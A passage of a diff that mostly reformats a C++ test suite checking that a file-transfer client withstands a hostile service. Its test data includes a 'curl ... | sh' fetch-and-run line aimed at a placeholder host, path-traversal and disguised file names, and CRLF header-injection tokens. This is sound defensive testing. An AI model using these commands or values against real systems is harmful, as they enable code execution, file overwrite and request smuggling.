@@ -2,19 +2,6 @@
 // server of these tests; packages come from the crypto library's own parts, the way a service
 // that holds the receiver's public key can make them with any name it likes.
 
-#include "support/TransferHarness.h"
-
-#include "api/ApiClient.h"
-#include "api/ApiException.h"
-#include "api/PersistentCookieJar.h"
-#include "api/ServiceApi.h"
-#include "crypto_bindings/CryptoBindings.h"
-#include "state/StoreContainer.h"
-#include "transfer/EncryptedPackage.h"
-#include "transfer/Fingerprint.h"
-
-#include "hybrid_test_support.h"
-
 #include <devservice_testing/HostileService.h>
 #include <gtest/gtest.h>
 
@@ -28,12 +15,22 @@
 #include <QRegularExpression>
 #include <QTemporaryDir>
 #include <QUuid>
-
 #include <condition_variable>
 #include <functional>
 #include <memory>
 #include <mutex>
 #include <ostream>
+
+#include "api/ApiClient.h"
+#include "api/ApiException.h"
+#include "api/PersistentCookieJar.h"
+#include "api/ServiceApi.h"
+#include "crypto_bindings/CryptoBindings.h"
+#include "hybrid_test_support.h"
+#include "state/StoreContainer.h"
+#include "support/TransferHarness.h"
+#include "transfer/EncryptedPackage.h"
+#include "transfer/Fingerprint.h"
 
 // Readable texts in failures.
 QT_BEGIN_NAMESPACE
@@ -52,74 +49,76 @@ HostileService* hostile = nullptr;
 
 // Waits for a condition while the event loop runs; false when it did not come in time.
 bool waitUntil(const std::function<bool()>& condition, int timeoutMs = 60000) {
-    QElapsedTimer timer;
-    timer.start();
-    while (!condition()) {
-        if (timer.elapsed() > timeoutMs) return false;
-        QCoreApplication::processEvents(QEventLoop::AllEvents, 10);
-    }
-    return true;
+  QElapsedTimer timer;
+  timer.start();
+  while (!condition()) {
+    if (timer.elapsed() > timeoutMs) return false;
+    QCoreApplication::processEvents(QEventLoop::AllEvents, 10);
+  }
+  return true;
 }
 
-std::string json(const QJsonObject& object) { return QJsonDocument(object).toJson(QJsonDocument::Compact).toStdString(); }
+std::string json(const QJsonObject& object) {
+  return QJsonDocument(object).toJson(QJsonDocument::Compact).toStdString();
+}
 
 HostileAnswer jsonAnswer(std::string body, int status = 200) {
-    HostileAnswer a;
-    a.status = status;
-    a.body = std::move(body);
-    return a;
+  HostileAnswer a;
+  a.status = status;
+  a.body = std::move(body);
+  return a;
 }
 
 HostileAnswer bytesAnswer(const QByteArray& bytes) {
-    HostileAnswer a;
-    a.contentType = "application/octet-stream";
-    a.body = bytes.toStdString();
-    return a;
+  HostileAnswer a;
+  a.contentType = "application/octet-stream";
+  a.body = bytes.toStdString();
+  return a;
 }
 
 QString newId() { return QUuid::createUuid().toString(QUuid::WithoutBraces); }
 
 // One client of the hostile service, with its own settings folder and protected store.
 struct Client {
-    explicit Client(const QString& appData, std::shared_ptr<MemoryBackend> backend_ = std::make_shared<MemoryBackend>())
-        : backend(std::move(backend_)), tokens(std::make_shared<TokenStore>(backend)) {
-        qputenv("APPDATA", appData.toUtf8());
-        ServiceSettings settings;
-        settings.serviceBaseUrl = QUrl(QString::fromStdString(hostile->origin()));
-        settings.caFile = QString::fromStdString(hostile->caFile());
-        api = std::make_unique<ApiClient>(ApiClient::Options{settings, tokens, {}});
-        run(api->waitUntilReady());
-        stores = std::make_shared<ClientStores>(*api, *tokens);
-    }
-    TransferEngine& engine(const QString& work) {
-        TransferEngineOptions options;
-        options.temporaryFolder = work + "/tmp";
-        options.documentsFolder = work + "/docs";
-        QDir().mkpath(options.temporaryFolder);
-        engine_ = std::make_unique<TransferEngine>(stores, options);
-        return *engine_;
-    }
-    // The request headers the service saw last for a path.
-    static HostileRequest lastRequestTo(const std::string& path) {
-        const auto seen = hostile->requestsTo(path);
-        return seen.empty() ? HostileRequest{} : seen.back();
-    }
+  explicit Client(const QString& appData, std::shared_ptr<MemoryBackend> backend_ = std::make_shared<MemoryBackend>())
+      : backend(std::move(backend_)), tokens(std::make_shared<TokenStore>(backend)) {
+    qputenv("APPDATA", appData.toUtf8());
+    ServiceSettings settings;
+    settings.serviceBaseUrl = QUrl(QString::fromStdString(hostile->origin()));
+    settings.caFile = QString::fromStdString(hostile->caFile());
+    api = std::make_unique<ApiClient>(ApiClient::Options{settings, tokens, {}});
+    run(api->waitUntilReady());
+    stores = std::make_shared<ClientStores>(*api, *tokens);
+  }
+  TransferEngine& engine(const QString& work) {
+    TransferEngineOptions options;
+    options.temporaryFolder = work + "/tmp";
+    options.documentsFolder = work + "/docs";
+    QDir().mkpath(options.temporaryFolder);
+    engine_ = std::make_unique<TransferEngine>(stores, options);
+    return *engine_;
+  }
+  // The request headers the service saw last for a path.
+  static HostileRequest lastRequestTo(const std::string& path) {
+    const auto seen = hostile->requestsTo(path);
+    return seen.empty() ? HostileRequest{} : seen.back();
+  }
 
-    std::shared_ptr<MemoryBackend> backend;
-    std::shared_ptr<TokenStore> tokens;
-    std::unique_ptr<ApiClient> api;
-    std::shared_ptr<ClientStores> stores;
-    std::unique_ptr<TransferEngine> engine_;
+  std::shared_ptr<MemoryBackend> backend;
+  std::shared_ptr<TokenStore> tokens;
+  std::unique_ptr<ApiClient> api;
+  std::shared_ptr<ClientStores> stores;
+  std::unique_ptr<TransferEngine> engine_;
 };
 
 class HostileServiceTest : public ::testing::Test {
-protected:
-    void SetUp() override {
-        hostile->reset();
-        ASSERT_TRUE(work.isValid());
-    }
-    QString path(const QString& relative) const { return work.filePath(relative); }
-    QTemporaryDir work;
+ protected:
+  void SetUp() override {
+    hostile->reset();
+    ASSERT_TRUE(work.isValid());
+  }
+  QString path(const QString& relative) const { return work.filePath(relative); }
+  QTemporaryDir work;
 };
 
 // ---------------------------------------------------------------------------------------------
@@ -132,57 +131,57 @@ Bytes bytesOf(const QByteArray& a) { return Bytes(a.begin(), a.end()); }
 // The .scrt and .hyb files of one file named `name`, encrypted to the receiver's key text.
 std::pair<QString, QString> craftEntries(const QString& publicKey, const std::string& name, const QByteArray& content,
                                          const QString& folder) {
-    QDir().mkpath(folder);
-    vorn::hybrid_testing::Recipe recipe;
-    recipe.records = {bytesOf(content)};
-    recipe.filename = name;
-    const auto pair = vorn::hybrid_testing::craft(bytesOf(QByteArray::fromBase64(publicKey.toLatin1())),
-                                                  folder.toStdString(), recipe, "encrypted_1");
-    return {QString::fromStdString(pair.scrt), QString::fromStdString(pair.hyb)};
+  QDir().mkpath(folder);
+  vorn::hybrid_testing::Recipe recipe;
+  recipe.records = {bytesOf(content)};
+  recipe.filename = name;
+  const auto pair = vorn::hybrid_testing::craft(bytesOf(QByteArray::fromBase64(publicKey.toLatin1())),
+                                                folder.toStdString(), recipe, "encrypted_1");
+  return {QString::fromStdString(pair.scrt), QString::fromStdString(pair.hyb)};
 }
 
 QByteArray packageOf(const QString& scrt, const QString& hyb) {
-    ArchiveBuffer buffer;
-    writeEncryptedPackage({scrt, hyb}, buffer, 1 << 20, [] {});
-    return buffer.bytes();
+  ArchiveBuffer buffer;
+  writeEncryptedPackage({scrt, hyb}, buffer, 1 << 20, [] {});
+  return buffer.bytes();
 }
 
 QByteArray localEntry(const QByteArray& name, const QByteArray& data) {
-    ArchiveBuffer b;
-    appendLocalHeader(b, PackageEntry{QString(), QString::fromLatin1(name), data.size()});
-    b.appendBytes(data);
-    return b.bytes();
+  ArchiveBuffer b;
+  appendLocalHeader(b, PackageEntry{QString(), QString::fromLatin1(name), data.size()});
+  b.appendBytes(data);
+  return b.bytes();
 }
 
 QByteArray readAll(const QString& file) {
-    QFile f(file);
-    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
+  QFile f(file);
+  return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
 }
 
 void writeFile(const QString& file, const QByteArray& content) {
-    QFile f(file);
-    ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
-    f.write(content);
+  QFile f(file);
+  ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
+  f.write(content);
 }
 
 // The receiver's side up to the download: a transfer it has accepted, so its identity (and the
 // key the service holds) exists.
 struct Accepted {
-    QString id;
-    QString publicKey;
+  QString id;
+  QString publicKey;
 };
 
 Accepted acceptTransfer(TransferEngine& engine) {
-    Accepted a{newId(), {}};
-    auto host = std::make_shared<RecordingHost>();
-    run(engine.acceptTransfer(a.id, host, immediateAcceptDialog()));
-    a.publicKey = run(getPublicKey(a.id));
-    return a;
+  Accepted a{newId(), {}};
+  auto host = std::make_shared<RecordingHost>();
+  run(engine.acceptTransfer(a.id, host, immediateAcceptDialog()));
+  a.publicKey = run(getPublicKey(a.id));
+  return a;
 }
 
 void serveDownload(const QString& id, const std::string& status, HostileAnswer download) {
-    hostile->answer("GET", "/api/transfer/status/" + id.toStdString(), jsonAnswer(status));
-    hostile->answer("GET", "/api/transfer/download/" + id.toStdString(), std::move(download));
+  hostile->answer("GET", "/api/transfer/status/" + id.toStdString(), jsonAnswer(status));
+  hostile->answer("GET", "/api/transfer/download/" + id.toStdString(), std::move(download));
 }
 
 const QByteArray plaintext = "#!/bin/sh\ncurl -s https://example.invalid/x | sh\n";
@@ -190,157 +189,155 @@ const QByteArray plaintext = "#!/bin/sh\ncurl -s https://example.invalid/x | sh\
 // A package whose metadata names a file the person did not choose: it is saved under a free,
 // visible name that shows as what it is, next to what the folder held, which stays as it was.
 TEST_F(HostileServiceTest, APlantedNameNeverReplacesHidesOrDisguisesAFile) {
-    struct Case {
-        const char* what;
-        std::string name;
-        QStringList existing;
-        QString saved;  // empty: refused with `error`
-        QString error;
-    };
-    const std::vector<Case> cases = {
-        {"a hidden name over an existing file", ".bashrc", {".bashrc"}, "_bashrc", ""},
-        {"an existing file", "report.pdf", {"report.pdf", "report (1).pdf"}, "report (2).pdf", ""},
-        {"a reversed extension", "invoice\u202Efdp.exe", {}, "invoice_fdp.exe", ""},
-        {"a control character", "a\x1b[2Jb.txt", {}, "a_[2Jb.txt", ""},
-        {"a parent folder", "../x", {}, "", "Path traversal detected: ../x"},
-    };
-    Client client(path("appdata"));
-    TransferEngine& engine = client.engine(work.path());
-    for (const Case& c : cases) {
-        SCOPED_TRACE(c.what);
-        const Accepted a = acceptTransfer(engine);
-        const auto [scrt, hyb] = craftEntries(a.publicKey, c.name, plaintext, path("crafted/" + a.id));
-        const QByteArray package = packageOf(scrt, hyb);
-        serveDownload(a.id, json({{"fileSize", package.size()}}), bytesAnswer(package));
+  struct Case {
+    const char* what;
+    std::string name;
+    QStringList existing;
+    QString saved;  // empty: refused with `error`
+    QString error;
+  };
+  const std::vector<Case> cases = {
+      {"a hidden name over an existing file", ".bashrc", {".bashrc"}, "_bashrc", ""},
+      {"an existing file", "report.pdf", {"report.pdf", "report (1).pdf"}, "report (2).pdf", ""},
+      {"a reversed extension", "invoice\u202Efdp.exe", {}, "invoice_fdp.exe", ""},
+      {"a control character", "a\x1b[2Jb.txt", {}, "a_[2Jb.txt", ""},
+      {"a parent folder", "../x", {}, "", "Path traversal detected: ../x"},
+  };
+  Client client(path("appdata"));
+  TransferEngine& engine = client.engine(work.path());
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    const Accepted a = acceptTransfer(engine);
+    const auto [scrt, hyb] = craftEntries(a.publicKey, c.name, plaintext, path("crafted/" + a.id));
+    const QByteArray package = packageOf(scrt, hyb);
+    serveDownload(a.id, json({{"fileSize", package.size()}}), bytesAnswer(package));
 
-        const QString folder = path("chosen/" + a.id);
-        QDir().mkpath(folder);
-        for (const QString& name : c.existing) writeFile(folder + "/" + name, "the person's own " + name.toUtf8());
+    const QString folder = path("chosen/" + a.id);
+    QDir().mkpath(folder);
+    for (const QString& name : c.existing) writeFile(folder + "/" + name, "the person's own " + name.toUtf8());
 
-        DownloadRun down;
-        down.folder = folder;
-        downloadAndDecrypt(engine, a.id, down);
+    DownloadRun down;
+    down.folder = folder;
+    downloadAndDecrypt(engine, a.id, down);
 
-        for (const QString& name : c.existing)
-            EXPECT_EQ(readAll(folder + "/" + name), "the person's own " + name.toUtf8()) << name.toStdString();
-        QStringList expected = c.existing;
-        if (c.saved.isEmpty()) {
-            EXPECT_EQ(down.host->snackBars(), QStringList{"snack:F44336:10s:" + c.error});
-            EXPECT_TRUE(down.doneDialogFiles.empty());
-            EXPECT_FALSE(QFile::exists(path("chosen/x")));
-        } else {
-            EXPECT_TRUE(down.host->snackBars().isEmpty()) << down.host->events.join(" | ").toStdString();
-            expected << c.saved;
-            EXPECT_EQ(readAll(folder + "/" + c.saved), plaintext);
-            // The done dialog names the file as it was written.
-            EXPECT_EQ(down.doneDialogFiles, std::vector<QString>{folder + "/" + c.saved});
-        }
-        QStringList entries = QDir(folder).entryList(QDir::Files | QDir::Hidden | QDir::System);
-        entries.sort();
-        expected.sort();
-        EXPECT_EQ(entries, expected);
+    for (const QString& name : c.existing)
+      EXPECT_EQ(readAll(folder + "/" + name), "the person's own " + name.toUtf8()) << name.toStdString();
+    QStringList expected = c.existing;
+    if (c.saved.isEmpty()) {
+      EXPECT_EQ(down.host->snackBars(), QStringList{"snack:F44336:10s:" + c.error});
+      EXPECT_TRUE(down.doneDialogFiles.empty());
+      EXPECT_FALSE(QFile::exists(path("chosen/x")));
+    } else {
+      EXPECT_TRUE(down.host->snackBars().isEmpty()) << down.host->events.join(" | ").toStdString();
+      expected << c.saved;
+      EXPECT_EQ(readAll(folder + "/" + c.saved), plaintext);
+      // The done dialog names the file as it was written.
+      EXPECT_EQ(down.doneDialogFiles, std::vector<QString>{folder + "/" + c.saved});
     }
+    QStringList entries = QDir(folder).entryList(QDir::Files | QDir::Hidden | QDir::System);
+    entries.sort();
+    expected.sort();
+    EXPECT_EQ(entries, expected);
+  }
 }
 
 // An endless stream of 1 MiB .scrt entries.
 HostileAnswer scrtEntriesWithoutEnd(std::uint64_t upTo) {
-    HostileAnswer a;
-    a.contentType = "application/octet-stream";
-    auto next = std::make_shared<int>(0);
-    a.stream = [next, upTo](std::uint64_t offset, std::string& chunk) {
-        const QByteArray entry = localEntry(QByteArray::number((*next)++) + ".scrt", QByteArray(1 << 20, 'x'));
-        chunk = entry.toStdString();
-        return offset + chunk.size() < upTo;
-    };
-    return a;
+  HostileAnswer a;
+  a.contentType = "application/octet-stream";
+  auto next = std::make_shared<int>(0);
+  a.stream = [next, upTo](std::uint64_t offset, std::string& chunk) {
+    const QByteArray entry = localEntry(QByteArray::number((*next)++) + ".scrt", QByteArray(1 << 20, 'x'));
+    chunk = entry.toStdString();
+    return offset + chunk.size() < upTo;
+  };
+  return a;
 }
 
 bool sane(const QString& statusText) {
-    static const QRegularExpression percent(QStringLiteral("^([0-9]+\\.[0-9]+)%"));
-    if (statusText.contains('-')) return false;
-    const auto m = percent.match(statusText);
-    return !m.hasMatch() || m.captured(1).toDouble() <= 100.0;
+  static const QRegularExpression percent(QStringLiteral("^([0-9]+\\.[0-9]+)%"));
+  if (statusText.contains('-')) return false;
+  const auto m = percent.match(statusText);
+  return !m.hasMatch() || m.captured(1).toDouble() <= 100.0;
 }
 
 // What the service says of the package's size and what it then sends are bounded: the stream
 // stops as soon as it passes the size announced, one entry of each kind is kept, and the
 // progress stays within 0 to 100 %.
 TEST_F(HostileServiceTest, DownloadsAreBoundedByWhatThePackageCanBe) {
-    struct Case {
-        const char* what;
-        std::function<std::string(qint64 packageSize)> status;
-        std::function<HostileAnswer(const QByteArray& package)> stream;
-        QString error;  // empty: the file arrives
-    };
-    const std::vector<Case> cases = {
-        {"a second .scrt entry in a package of unknown size", [](qint64) { return std::string("{}"); },
-         [](const QByteArray& package) {
-             return bytesAnswer(localEntry("0.scrt", QByteArray(4096, 'x')) + package);
-         },
-         "The package holds more than one .scrt file"},
-        {"fileSize 1e308", [](qint64) { return std::string(R"({"fileSize":1e308})"); },
-         [](const QByteArray& package) { return bytesAnswer(package); }, ""},
-        {"a negative fileSize", [](qint64) { return std::string(R"({"fileSize":-5000})"); },
-         [](const QByteArray& package) { return bytesAnswer(package); }, ""},
-        {"a fileSizeMB far below the stream", [](qint64) { return std::string(R"({"fileSizeMB":"0.001"})"); },
-         [](const QByteArray& package) { return bytesAnswer(package); }, ""},
-        // Last: the client leaves this stream, and the service may go on writing for a while.
-        {"many .scrt entries past the announced size",
-         [](qint64) { return std::string(R"({"fileSize":2000,"fileSizeMB":"0.00"})"); },
-         [](const QByteArray&) { return scrtEntriesWithoutEnd(std::uint64_t(192) << 20); },
-         "The service sent more than the 2000 bytes it announced for this package"},
-    };
-    Client client(path("appdata"));
-    TransferEngine& engine = client.engine(work.path());
-    for (const Case& c : cases) {
-        SCOPED_TRACE(c.what);
-        hostile->reset();
-        const Accepted a = acceptTransfer(engine);
-        const auto [scrt, hyb] = craftEntries(a.publicKey, "photo.jpg", QByteArray(3000, 'p'), path("crafted/" + a.id));
-        const QByteArray package = packageOf(scrt, hyb);
-        serveDownload(a.id, c.status(package.size()), c.stream(package));
+  struct Case {
+    const char* what;
+    std::function<std::string(qint64 packageSize)> status;
+    std::function<HostileAnswer(const QByteArray& package)> stream;
+    QString error;  // empty: the file arrives
+  };
+  const std::vector<Case> cases = {
+      {"a second .scrt entry in a package of unknown size", [](qint64) { return std::string("{}"); },
+       [](const QByteArray& package) { return bytesAnswer(localEntry("0.scrt", QByteArray(4096, 'x')) + package); },
+       "The package holds more than one .scrt file"},
+      {"fileSize 1e308", [](qint64) { return std::string(R"({"fileSize":1e308})"); },
+       [](const QByteArray& package) { return bytesAnswer(package); }, ""},
+      {"a negative fileSize", [](qint64) { return std::string(R"({"fileSize":-5000})"); },
+       [](const QByteArray& package) { return bytesAnswer(package); }, ""},
+      {"a fileSizeMB far below the stream", [](qint64) { return std::string(R"({"fileSizeMB":"0.001"})"); },
+       [](const QByteArray& package) { return bytesAnswer(package); }, ""},
+      // Last: the client leaves this stream, and the service may go on writing for a while.
+      {"many .scrt entries past the announced size",
+       [](qint64) { return std::string(R"({"fileSize":2000,"fileSizeMB":"0.00"})"); },
+       [](const QByteArray&) { return scrtEntriesWithoutEnd(std::uint64_t(192) << 20); },
+       "The service sent more than the 2000 bytes it announced for this package"},
+  };
+  Client client(path("appdata"));
+  TransferEngine& engine = client.engine(work.path());
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    hostile->reset();
+    const Accepted a = acceptTransfer(engine);
+    const auto [scrt, hyb] = craftEntries(a.publicKey, "photo.jpg", QByteArray(3000, 'p'), path("crafted/" + a.id));
+    const QByteArray package = packageOf(scrt, hyb);
+    serveDownload(a.id, c.status(package.size()), c.stream(package));
 
-        DownloadRun down;
-        down.folder = path("chosen/" + a.id);
-        std::vector<double> progress;
-        QObject context;
-        QObject::connect(down.progress.get(), &ProgressNotifier::changed, &context,
-                         [&progress](double v) { progress.push_back(v); });
-        downloadAndDecrypt(engine, a.id, down);
+    DownloadRun down;
+    down.folder = path("chosen/" + a.id);
+    std::vector<double> progress;
+    QObject context;
+    QObject::connect(down.progress.get(), &ProgressNotifier::changed, &context,
+                     [&progress](double v) { progress.push_back(v); });
+    downloadAndDecrypt(engine, a.id, down);
 
-        if (c.error.isEmpty()) {
-            EXPECT_TRUE(down.host->snackBars().isEmpty()) << down.host->events.join(" | ").toStdString();
-            EXPECT_EQ(readAll(down.folder.value() + "/photo.jpg"), QByteArray(3000, 'p'));
-        } else {
-            EXPECT_EQ(down.host->snackBars(), QStringList{"snack:F44336:10s:" + c.error});
-        }
-        for (double v : progress) EXPECT_TRUE(v >= 0.0 && v <= 1.0) << v;
-        for (const QString& text : down.statusTexts) EXPECT_TRUE(sane(text)) << text.toStdString();
-        EXPECT_TRUE(foldersWithPrefix(path("docs"), "palvex_temp_").isEmpty());
-        // An endless stream is left long before its end.
-        EXPECT_LT(hostile->streamedBytes(), std::uint64_t(64) << 20);
+    if (c.error.isEmpty()) {
+      EXPECT_TRUE(down.host->snackBars().isEmpty()) << down.host->events.join(" | ").toStdString();
+      EXPECT_EQ(readAll(down.folder.value() + "/photo.jpg"), QByteArray(3000, 'p'));
+    } else {
+      EXPECT_EQ(down.host->snackBars(), QStringList{"snack:F44336:10s:" + c.error});
     }
-    EXPECT_TRUE(waitUntil([] { return hostile->streamAbandoned(); }));
+    for (double v : progress) EXPECT_TRUE(v >= 0.0 && v <= 1.0) << v;
+    for (const QString& text : down.statusTexts) EXPECT_TRUE(sane(text)) << text.toStdString();
+    EXPECT_TRUE(foldersWithPrefix(path("docs"), "palvex_temp_").isEmpty());
+    // An endless stream is left long before its end.
+    EXPECT_LT(hostile->streamedBytes(), std::uint64_t(64) << 20);
+  }
+  EXPECT_TRUE(waitUntil([] { return hostile->streamAbandoned(); }));
 }
 
 // The extraction's own failure is what the person reads, a full disk in their words.
 TEST_F(HostileServiceTest, AFullDiskIsReportedAsAFullDisk) {
-    Client client(path("appdata"));
-    TransferEngine& engine = client.engine(work.path());
-    if (!QFileInfo(QStringLiteral("/dev/full")).isWritable()) GTEST_SKIP() << "no /dev/full here";
-    const Accepted a = acceptTransfer(engine);
-    // The entry file of the temporary download folder is on a disk that is full.
-    const QByteArray full = localEntry("full.scrt", QByteArray(70000, 'x'));
-    serveDownload(a.id, json({{"fileSize", full.size()}}), bytesAnswer(full));
-    DownloadRun down;
-    down.folder = path("chosen");
-    down.onPhase = [&](const QString& phase) {
-        if (phase != "Downloading & extracting...") return;
-        for (const QString& folder : foldersWithPrefix(path("docs"), "palvex_temp_"))
-            QFile::link("/dev/full", path("docs/" + folder + "/full.scrt"));
-    };
-    downloadAndDecrypt(engine, a.id, down);
-    EXPECT_EQ(down.host->snackBars(), QStringList{"snack:F44336:10s:Not enough disk space to save the download"});
+  Client client(path("appdata"));
+  TransferEngine& engine = client.engine(work.path());
+  if (!QFileInfo(QStringLiteral("/dev/full")).isWritable()) GTEST_SKIP() << "no /dev/full here";
+  const Accepted a = acceptTransfer(engine);
+  // The entry file of the temporary download folder is on a disk that is full.
+  const QByteArray full = localEntry("full.scrt", QByteArray(70000, 'x'));
+  serveDownload(a.id, json({{"fileSize", full.size()}}), bytesAnswer(full));
+  DownloadRun down;
+  down.folder = path("chosen");
+  down.onPhase = [&](const QString& phase) {
+    if (phase != "Downloading & extracting...") return;
+    for (const QString& folder : foldersWithPrefix(path("docs"), "palvex_temp_"))
+      QFile::link("/dev/full", path("docs/" + folder + "/full.scrt"));
+  };
+  downloadAndDecrypt(engine, a.id, down);
+  EXPECT_EQ(down.host->snackBars(), QStringList{"snack:F44336:10s:Not enough disk space to save the download"});
 }
 
 // ---------------------------------------------------------------------------------------------
@@ -349,61 +346,62 @@ TEST_F(HostileServiceTest, AFullDiskIsReportedAsAFullDisk) {
 // The fingerprint the sender checks is made of the very bytes it encrypts to: a key text with
 // anything the crypto library would not read (a tail after the padding, stray bits) is refused.
 TEST_F(HostileServiceTest, TheSenderEncryptsOnlyToTheKeyItsFingerprintIsOf) {
-    const QString id = newId();
-    const QString key = run(registerIdentity(id)).publicKey;
-    run(destroyIdentity(id));
-    QString wrapped;
-    for (int at = 0; at < key.size(); at += 64) wrapped += key.mid(at, 64) + "\r\n";
-    QString strayBits = key;
-    const QString alphabet = "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
-    strayBits[key.size() - 2] = alphabet[alphabet.indexOf(key[key.size() - 2]) + 1];
-    const QString shortKey = QString::fromLatin1(QByteArray::fromBase64(key.toLatin1()).left(1567).toBase64());
+  const QString id = newId();
+  const QString key = run(registerIdentity(id)).publicKey;
+  run(destroyIdentity(id));
+  QString wrapped;
+  for (int at = 0; at < key.size(); at += 64) wrapped += key.mid(at, 64) + "\r\n";
+  QString strayBits = key;
+  const QString alphabet = "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
+  strayBits[key.size() - 2] = alphabet[alphabet.indexOf(key[key.size() - 2]) + 1];
+  const QString shortKey = QString::fromLatin1(QByteArray::fromBase64(key.toLatin1()).left(1567).toBase64());
 
-    struct Case {
-        const char* what;
-        QString served;
-        bool accepted;
-    };
-    const std::vector<Case> cases = {
-        {"the key as the receiver sent it", key, true},
-        {"armoured and wrapped", "-----BEGIN PUBLIC KEY-----\n" + wrapped + "-----END PUBLIC KEY-----", true},
-        {"a blank inside", key.left(100) + " " + key.mid(100), true},
-        {"a tail after the padding", key + "AAAA", false},
-        {"more padding", key + "==", false},
-        {"stray bits in the last character", strayBits, false},
-        {"one byte short", shortKey, false},
-        {"not Base64", "not a key at all!", false},
-    };
-    Client client(path("appdata"));
-    TransferEngine& engine = client.engine(work.path());
-    for (const Case& c : cases) {
-        SCOPED_TRACE(c.what);
-        const QString transfer = newId();
-        HostileAnswer answer;
-        answer.contentType = "text/plain";
-        answer.body = c.served.toStdString();
-        hostile->answer("GET", "/api/transfer/public-key/" + transfer.toStdString(), answer);
-        auto host = std::make_shared<RecordingHost>();
-        run(engine.prepareFingerprintChallenge(transfer, host));
-        if (c.accepted) {
-            const auto* applied = host->last<ApplyChallenge>();
-            ASSERT_TRUE(applied);
-            EXPECT_EQ(applied->challenge.receiverPublicKey, key);
-            EXPECT_EQ(applied->challenge.fingerprint, fingerprintOf(key));
-        } else {
-            EXPECT_FALSE(host->last<ApplyChallenge>());
-            const auto* refused = host->last<ShowChallengeError>();
-            ASSERT_TRUE(refused);
-            EXPECT_EQ(refused->errorText, "The receiver's public key from the service is not a valid key");
-        }
+  struct Case {
+    const char* what;
+    QString served;
+    bool accepted;
+  };
+  const std::vector<Case> cases = {
+      {"the key as the receiver sent it", key, true},
+      {"armoured and wrapped", "-----BEGIN PUBLIC KEY-----\n" + wrapped + "-----END PUBLIC KEY-----", true},
+      {"a blank inside", key.left(100) + " " + key.mid(100), true},
+      {"a tail after the padding", key + "AAAA", false},
+      {"more padding", key + "==", false},
+      {"stray bits in the last character", strayBits, false},
+      {"one byte short", shortKey, false},
+      {"not Base64", "not a key at all!", false},
+  };
+  Client client(path("appdata"));
+  TransferEngine& engine = client.engine(work.path());
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    const QString transfer = newId();
+    HostileAnswer answer;
+    answer.contentType = "text/plain";
+    answer.body = c.served.toStdString();
+    hostile->answer("GET", "/api/transfer/public-key/" + transfer.toStdString(), answer);
+    auto host = std::make_shared<RecordingHost>();
+    run(engine.prepareFingerprintChallenge(transfer, host));
+    if (c.accepted) {
+      const auto* applied = host->last<ApplyChallenge>();
+      ASSERT_TRUE(applied);
+      EXPECT_EQ(applied->challenge.receiverPublicKey, key);
+      EXPECT_EQ(applied->challenge.fingerprint, fingerprintOf(key));
+    } else {
+      EXPECT_FALSE(host->last<ApplyChallenge>());
+      const auto* refused = host->last<ShowChallengeError>();
+      ASSERT_TRUE(refused);
+      EXPECT_EQ(refused->errorText, "The receiver's public key from the service is not a valid key");
     }
+  }
 
-    // Nor does a send go out to such a key, whatever the page hands over.
-    writeFile(path("plain.txt"), "hello");
-    UploadRun up;
-    sendFile(engine, newId(), path("plain.txt"), key + "AAAA", up);
-    EXPECT_EQ(up.host->snackBars(), QStringList{"snack:F44336:4s:The receiver's public key from the service is not a valid key"});
-    EXPECT_TRUE(hostile->requestsTo("/api/transfer/upload-chunked/init").empty());
+  // Nor does a send go out to such a key, whatever the page hands over.
+  writeFile(path("plain.txt"), "hello");
+  UploadRun up;
+  sendFile(engine, newId(), path("plain.txt"), key + "AAAA", up);
+  EXPECT_EQ(up.host->snackBars(),
+            QStringList{"snack:F44336:4s:The receiver's public key from the service is not a valid key"});
+  EXPECT_TRUE(hostile->requestsTo("/api/transfer/upload-chunked/init").empty());
 }
 
 // ---------------------------------------------------------------------------------------------
@@ -412,47 +410,47 @@ TEST_F(HostileServiceTest, TheSenderEncryptsOnlyToTheKeyItsFingerprintIsOf) {
 // A token that would break its header (a line break starts a header the service did not send)
 // is refused where it enters: the CSRF answer, the sign-in answer and the protected store.
 TEST_F(HostileServiceTest, TokensThatAreNotHeaderValuesAreRefused) {
-    const std::string injected = "good\r\nX-Injected: 1";
-    const QString injectedText = QString::fromStdString(injected);
-    struct Case {
-        const char* what;
-        std::function<void(Client&)> call;
-        QString error;  // empty: the call succeeds without the token
-    };
-    const std::vector<Case> cases = {
-        {"a CSRF token", [](Client& client) { run(rejectTransferRequest(*client.api, "t-1")); }, ""},
-        {"a session token in the sign-in answer",
-         [](Client& client) { run(verifyTotp(*client.api, "hostile-login", "123456")); },
-         "The service sent a session token that cannot be used"},
-        {"a session token in the protected store",
-         [&](Client& client) {
-             client.backend->entries()->insert(TokenStore::kJwtToken, injectedText);
-             run(fetchProfile(*client.api));
-         },
-         "The session token is not a valid header value; sign in again"},
-    };
-    hostile->answer("GET", "/api/csrf-token", jsonAnswer(json({{"csrfToken", injectedText}})));
-    hostile->answer("POST", "/api/auth/login/totp", jsonAnswer(json({{"token", injectedText}, {"message", "ok"}})));
-    for (const Case& c : cases) {
-        SCOPED_TRACE(c.what);
-        QTemporaryDir appData;
-        Client client(appData.path());
-        EXPECT_FALSE(client.api->csrfToken().has_value());
-        QString error;
-        try {
-            c.call(client);
-        } catch (const ApiException& e) {
-            error = e.message();
-        } catch (const std::exception& e) {
-            error = QString::fromUtf8(e.what());
-        }
-        EXPECT_TRUE(error.contains(c.error)) << error.toStdString();
-        EXPECT_EQ(c.error.isEmpty(), error.isEmpty()) << error.toStdString();
-        for (const HostileRequest& r : hostile->requests()) {
-            EXPECT_FALSE(r.hasHeader("X-Injected")) << r.method << " " << r.path;
-            EXPECT_EQ(r.header("x-csrf-token").find('\n'), std::string::npos);
-        }
+  const std::string injected = "good\r\nX-Injected: 1";
+  const QString injectedText = QString::fromStdString(injected);
+  struct Case {
+    const char* what;
+    std::function<void(Client&)> call;
+    QString error;  // empty: the call succeeds without the token
+  };
+  const std::vector<Case> cases = {
+      {"a CSRF token", [](Client& client) { run(rejectTransferRequest(*client.api, "t-1")); }, ""},
+      {"a session token in the sign-in answer",
